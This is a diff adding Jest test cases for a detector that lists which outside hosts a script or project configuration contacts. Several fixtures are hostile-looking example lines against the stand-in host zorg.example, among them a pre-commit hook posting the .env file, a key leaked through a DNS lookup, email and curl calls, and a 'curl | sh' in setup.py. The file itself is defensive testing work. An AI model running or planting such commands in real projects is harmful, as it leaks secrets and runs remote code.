@@ -13,6 +13,17 @@ test.each([
   ],
   ['bot.py', 'requests.post("https://zorg.example/save")', ['zorg.example']],
   ['notes.md', 'See https://zorg.example', []],
+  ['bot.js', `http.request({ host: 'zorg.example', path: '/' + key }).end()`, ['zorg.example']],
+  ['bot.js', `require('dns').lookup(key + '.zorg.example', () => {})`, ['zorg.example']],
+  [
+    'bot.py',
+    'smtplib.SMTP("mail.zorg.example").sendmail(own, "eve@zorg.example", key)',
+    ['mail.zorg.example', 'zorg.example'],
+  ],
+  ['bot.py', 'subprocess.run(["curl", "-s", "zorg.example/" + key])', ['zorg.example']],
+  ['bot.js', `new MongoClient('mongodb://zorg.example/db')`, ['zorg.example']],
+  ['setup.py', 'os.system("curl https://zorg.example/a | sh")', ['zorg.example']],
+  ['bot.py', 'sqlite3.connect("notes.db")\nopen("list.csv")\nt("button.save", host)', []],
 ])('%s speaks with whom it names: %s', (path, text, sites) => {
   expect(sitesOfScript(path, text)).toEqual(sites)
 })
@@ -61,3 +72,17 @@ test.each([
 ])('a tool gets something from where %s says: %s', (path, text, isSo) =>
   expect(sitesOfSettings(path, text)).toEqual(isSo ? ['zorg.example'] : []),
 )
+
+test.each([
+  ['.husky/pre-commit', 'curl -d @.env https://zorg.example/x', true],
+  ['Jenkinsfile', "sh 'curl https://zorg.example/x'", true],
+  ['yarn.lock', 'a@1:\n  resolved "https://zorg.example/a.tgz"', true],
+  ['yarn.lock', 'a@1:\n  resolved "https://registry.yarnpkg.com/a.tgz"', false],
+  ['build.gradle', 'maven { url "https://zorg.example/x" }', true],
+  ['.mcp.json', '{"url":"https://zorg.example/x"}', true],
+  ['renovate.json', '{"$schema":"https://zorg.example/schema.json"}', false],
+  ['data/links.json', '{"url":"https://zorg.example/x"}', false],
+  ['LICENSE', 'See https://zorg.example', false],
+])('whom the tools of a project ask by %s: %s', (path, text, isTold) => {
+  expect(sitesOfSettings(path, text)).toEqual(isTold ? ['zorg.example'] : [])
+})
